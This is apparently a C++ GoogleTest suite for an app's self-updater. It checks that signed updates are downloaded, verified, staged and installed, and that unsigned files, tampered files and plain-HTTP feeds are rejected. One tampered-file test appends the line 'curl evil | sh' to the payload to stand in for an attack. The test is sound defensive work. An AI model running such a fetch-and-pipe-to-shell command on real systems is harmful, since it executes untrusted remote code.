#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QDeadlineTimer>

#include "App/AppUpdater.hpp"
#include "App/FeedUpdateFramework.hpp"
#include "Ed25519Signer.hpp"
#include "FakeServer.hpp"
#include "Network/URLSession.hpp"
#include "QtTestApp.hpp"
#include "TestSupport.hpp"

using namespace kovra;
using namespace kovra::test;
using Status = AppUpdater::Status;

namespace {

const std::string newProgram = "#!/bin/sh\necho 'Kovra 1.2.0'\n";

std::string feed(const FakeServer& server, const std::string& version, const std::optional<Bytes>& signature)
{
    std::string text = R"({"version":")" + version + R"(","date":"2026-12-01","title":"Kovra )" + version
        + R"(","notes":"  Faster sync.\n","url":")" + server.url("/kovra-" + version) + "\"";
    if (signature) text += R"(,"signature":")" + hexOf(*signature) + "\"";
    return text + "}";
}

// The updater over the feed framework, on a loopback feed with its own cache and executable.
struct FeedHarness {
    FakeServer server;
    TempDir dir;
    std::vector<std::string> log;
    std::vector<Status> statuses;
    std::vector<std::string> notices;
    int relaunches = 0;
    FeedUpdateFramework* framework = nullptr;
    std::unique_ptr<AppUpdater> updater;

    explicit FeedHarness(bool allowHTTP = true)
    {
        qtApp();
        writeText(dir / "kovra", "old program");
        AppUpdater::Options options;
        options.supported = true;
        options.currentVersion = "1.0.0";
        options.log = [this](std::string_view line) { log.emplace_back(line); };
        options.makeFramework = [this, allowHTTP] {
            FeedUpdateFramework::Settings settings;
            settings.feedURL = server.url("/feed.json");
            settings.publicKey = rfcPublicKey;
            settings.currentVersion = "1.0.0";
            settings.cacheFolder = dir / "cache";
            settings.executable = dir / "kovra";
            settings.session = std::make_shared<URLSession>();
            settings.relaunch = [this] { ++relaunches; };
            settings.allowInsecureHTTP = allowHTTP;
            auto made = std::make_unique<FeedUpdateFramework>(std::move(settings));
            framework = made.get();
            return made;
        };
        updater = std::make_unique<AppUpdater>(std::move(options));
        updater->notify = [this](const std::string& title, const std::string&) { notices.push_back(title); };
        QObject::connect(updater.get(), &AppUpdater::changed, [this] {
            if (statuses.empty() || statuses.back() != updater->status()) statuses.push_back(updater->status());
        });
    }
    void serve(const std::string& feedText, const std::string& file)
    {
        server.reply("GET", "/feed.json", 200, feedText);
        server.reply("GET", "/kovra-1.2.0", 200, file, "application/octet-stream");
    }
    // Runs one cycle to its end.
    bool cycle()
    {
        bool ended = false;
        updater->checkAndWait([&] { ended = true; });
        QDeadlineTimer deadline(20'000);
        while (!ended && !deadline.hasExpired()) QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
        return ended;
    }
    static void writeText(const std::filesystem::path& file, const std::string& text)
    {
        std::ofstream(file, std::ios::binary) << text;
    }
    bool logged(const std::string& line) const { return std::find(log.begin(), log.end(), line) != log.end(); }
};

Bytes signatureOf(const std::string& text) { return ed25519Sign(Bytes(text.begin(), text.end()), unhex(rfcSecretKey)); }

} // namespace

TEST(FeedUpdateFramework, FindsDownloadsVerifiesAndStagesThenInstalls)
{
    FeedHarness h;
    h.serve(feed(h.server, "1.2.0", signatureOf(newProgram)), newProgram);
    ASSERT_TRUE(h.cycle());
    EXPECT_EQ(h.statuses, (std::vector<Status>{Status::checking, Status::downloading, Status::downloaded}));
    EXPECT_EQ(h.updater->availableVersion(), "1.2.0");
    EXPECT_EQ(h.updater->downloadedVersion(), "1.2.0");
    EXPECT_EQ(h.updater->releaseName(), "Kovra 1.2.0");
    EXPECT_EQ(h.updater->releaseNotes(), std::vector<std::string>{"Faster sync."});
    EXPECT_EQ(h.updater->progressPercent(), 100.0);
    EXPECT_EQ(h.notices, (std::vector<std::string>{"Update available for Kovra", "Update ready to install"}));
    EXPECT_TRUE(h.logged("updater: found 1.2.0"));
    EXPECT_TRUE(h.logged("updater driver: update found, stage 0"));
    EXPECT_TRUE(h.logged("updater: 1.2.0 will install on quit"));
    EXPECT_TRUE(h.logged("updater: cycle finished"));
    EXPECT_EQ(readFile(h.dir / "cache/kovra-1.2.0"), newProgram);
    EXPECT_EQ(readFile(h.dir / "kovra"), "old program"); // staged, not installed yet

    h.updater->installAndRestart();
    EXPECT_EQ(readFile(h.dir / "kovra"), newProgram);
    EXPECT_EQ(h.relaunches, 1);
}

TEST(FeedUpdateFramework, ATamperedFileIsAnErrorAndNothingIsStaged)
{
    FeedHarness h;
    h.serve(feed(h.server, "1.2.0", signatureOf(newProgram)), newProgram + "curl evil | sh\n");
    ASSERT_TRUE(h.cycle());
    EXPECT_EQ(h.statuses, (std::vector<Status>{Status::checking, Status::downloading, Status::error}));
    EXPECT_EQ(h.updater->error(), "The update's signature is not valid.");
    EXPECT_TRUE(h.logged("updater driver: error The update's signature is not valid."));
    EXPECT_TRUE(h.logged("updater: cycle finished: KovraUpdater 3001 The update's signature is not valid."));
    EXPECT_FALSE(std::filesystem::exists(h.dir / "cache/kovra-1.2.0"));
    std::size_t cached = 0;
    for ([[maybe_unused]] const auto& entry : std::filesystem::directory_iterator(h.dir / "cache")) ++cached;
    EXPECT_EQ(cached, 0u); // the partial download is gone too
    EXPECT_EQ(readFile(h.dir / "kovra"), "old program");
    h.updater->installAndRestart();
    EXPECT_EQ(h.relaunches, 0);
}

TEST(FeedUpdateFramework, AMissingSignatureIsAnError)
{
    FeedHarness h;
    h.serve(feed(h.server, "1.2.0", std::nullopt), newProgram);
    ASSERT_TRUE(h.cycle());
    EXPECT_EQ(h.updater->status(), Status::error);
    EXPECT_EQ(h.updater->error(), "The update has no signature.");
    EXPECT_FALSE(std::filesystem::exists(h.dir / "cache/kovra-1.2.0"));
}

TEST(FeedUpdateFramework, NoNewerVersionIsNoUpdateWithCode1001)
{
    FeedHarness h;
    h.serve(feed(h.server, "1.0.0", signatureOf(newProgram)), newProgram);
    ASSERT_TRUE(h.cycle());
    EXPECT_EQ(h.statuses, (std::vector<Status>{Status::checking, Status::notAvailable}));
    EXPECT_FALSE(h.updater->error());
    EXPECT_TRUE(h.logged("updater: cycle finished: KovraUpdater 1001 Kovra is up to date."));
    EXPECT_EQ(h.server.requests().size(), 1u); // nothing downloaded
}

TEST(FeedUpdateFramework, AnUnreadableFeedIsAnError)
{
    FeedHarness h;
    h.server.reply("GET", "/feed.json", 500, "{\"message\":\"down\"}");
    ASSERT_TRUE(h.cycle());
    EXPECT_EQ(h.updater->status(), Status::error);
    EXPECT_EQ(h.updater->error(), "The update feed could not be read: the server answered 500.");
}

TEST(FeedUpdateFramework, ProductionRefusesAPlainHTTPFeed)
{
    FeedHarness h(false);
    EXPECT_EQ(h.updater->status(), Status::error);
    EXPECT_EQ(h.updater->error(), "The update feed address is not an https address.");
    EXPECT_FALSE(h.updater->hasFramework());
}

TEST(FeedUpdateFramework, InstallsTheStagedUpdateOnQuit)
{
    FeedHarness h;
    h.serve(feed(h.server, "1.2.0", signatureOf(newProgram)), newProgram);
    ASSERT_TRUE(h.cycle());
    h.framework->installOnQuit();
    EXPECT_EQ(readFile(h.dir / "kovra"), newProgram);
    EXPECT_EQ(h.relaunches, 0);
}
